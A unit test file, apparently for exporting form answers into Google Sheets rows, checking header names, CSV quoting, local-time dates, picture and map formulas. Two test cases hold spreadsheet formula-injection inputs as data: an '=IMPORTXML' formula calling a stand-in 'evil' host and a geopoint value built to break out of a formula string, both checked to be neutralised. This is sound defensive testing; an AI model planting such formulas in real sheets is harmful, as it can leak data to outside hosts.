// The header row and the cells of one run, under a fixed zone (the unit suite runs in New York).
import { describe, expect, it } from "vitest";
import { Helpers } from "../utils/helpers";
import { headerRow, rowValues } from "./gss-rows";

describe("header row", () => {
  // A geopoint takes three columns where the other entries take one, and "q-1" shows that an entry
  // without a friendly name is titled by its key, with the first hyphen turned into a blank.
  it("names the fixed columns, then each model entry in order", () => {
    const model = { mood: { friendly: "My Mood" }, where: { type: "geopoint" }, "q-1": {} };
    expect(headerRow({ model })).toBe(
      "Device, User Name,My Mood,where Map,where Latitude,where Longitude,q 1",
    );
  });

  // Quotes inside the title are doubled and the whole field is wrapped; left bare, the comma would
  // split the title in two and shift "b" one column to the right.
  it("quotes a title holding a comma or a quote, so the columns after it stay in place", () => {
    const model = { a: { friendly: 'Sleep, "deep"' }, b: {} };
    expect(headerRow({ model })).toBe('Device, User Name,"Sleep, ""deep""",b');
  });

  // An array counts as no model even though it is an object, and a definition that is itself plain
  // text is turned down before its model is looked at.
  it.each([{}, { model: null }, { model: [] }, "text"])(
    "gives nothing without a model (%j)",
    (definition) => {
      expect(headerRow(definition)).toBeNull();
    },
  );
});

describe("row of one run", () => {
  // " User Name" keeps the blank that follows the comma in the fixed header; titles are trimmed
  // before matching, so the display name still finds its column.
  const header = ["Device", " User Name", "My Mood", "q1", "q2", "q3", "when", "day", "at", "pic"];
  // 1986-09-04 20:30 in New York (EDT, 240 minutes west) as stored: Unix seconds plus the offset.
  const stored = Math.floor(Date.UTC(1986, 8, 5, 0, 30) / 1000) + 240 * 60;

  // The answers arrive as q3, q1, q2 to show that the title decides the column, not the order.
  // _DateTime_ has no column in this header and is dropped, while the last four columns have no
  // answer and stay empty.
  it("puts each answer under its own column; q1, q2 and q3 do not share one", () => {
    const row = rowValues(header, {
      _Device_: { value: "web" },
      _DisplayName_: { value: "Amy" },
      mood: { value: "happy", friendly: "My Mood" },
      q3: { value: "c" },
      q1: { value: "a" },
      q2: { value: "b" },
      _DateTime_: { value: 1 },
    });
    expect(row).toEqual(["web", "Amy", "happy", "a", "b", "c", "", "", "", ""]);
  });

  it("writes date-time and date cells in local time, a time as stored", () => {
    const row = rowValues(header, {
      when: { value: stored, type: "datetime" },
      day: { value: stored, type: "date" },
      at: { value: "20:30", type: "time" },
    });
    expect(row.slice(6, 9)).toEqual(["Sep 4, 1986 8:30 PM", "Sep 4, 1986", "20:30"]);
  });

  // The third argument maps uploaded picture names to Drive ids. With "p1.jpg" in it the id is
  // percent-encoded into the formula; with an empty map the cell falls back to the bare file name.
  it("writes the picture formula only for a picture uploaded in this job", () => {
    const run = { pic: { value: "p1.jpg", type: "image" } };
    expect(rowValues(header, run, { "p1.jpg": "file id" })[9]).toBe(
      '=image("https://docs.google.com/uc?export=download&id=file%20id")',
    );
    expect(rowValues(header, run, {})[9]).toBe("p1.jpg");
  });

  it.each([
    {
      value: "52.1 4.3",
      cells: [
        '=image("https://maps.googleapis.com/maps/api/staticmap?markers=color:blue|52.1,4.3&zoom=14&size=400x400") ',
        "52.1",
        "4.3",
      ],
    },
    {
      value: "-33.9 -151.2",
      cells: [
        '=image("https://maps.googleapis.com/maps/api/staticmap?markers=color:blue|-33.9,-151.2&zoom=14&size=400x400") ',
        "-33.9",
        "-151.2",
      ],
    },
    // Not two numbers: no address is built from it.
    { value: '52.1") & "x', cells: ["", '52.1")', "&"] },
    { value: "", cells: ["", "", ""] },
  ])("a place $value gives its map, latitude and longitude", ({ value, cells }) => {
    const h = ["where Map", "where Latitude", "where Longitude"];
    expect(rowValues(h, { where: { value, type: "geopoint" } })).toEqual(cells);
  });

  // The answer starting with "=" gains a leading apostrophe, since the sheet would otherwise run
  // it as a formula. The number 7 comes out as text because a row holds only strings.
  it("opens envelopes, joins lists and keeps text as typed, never as a formula", () => {
    const h = ["a", "b", "c", "d"];
    const row = rowValues(h, {
      a: { value: Helpers.encodeObject("secret & <b>") },
      b: { value: ["x", "y"] },
      c: { value: '=IMPORTXML("http://evil")' },
      d: { value: 7 },
    });
    expect(row).toEqual(["secret & <b>", "x,y", `'=IMPORTXML("http://evil")`, "7"]);
  });
});
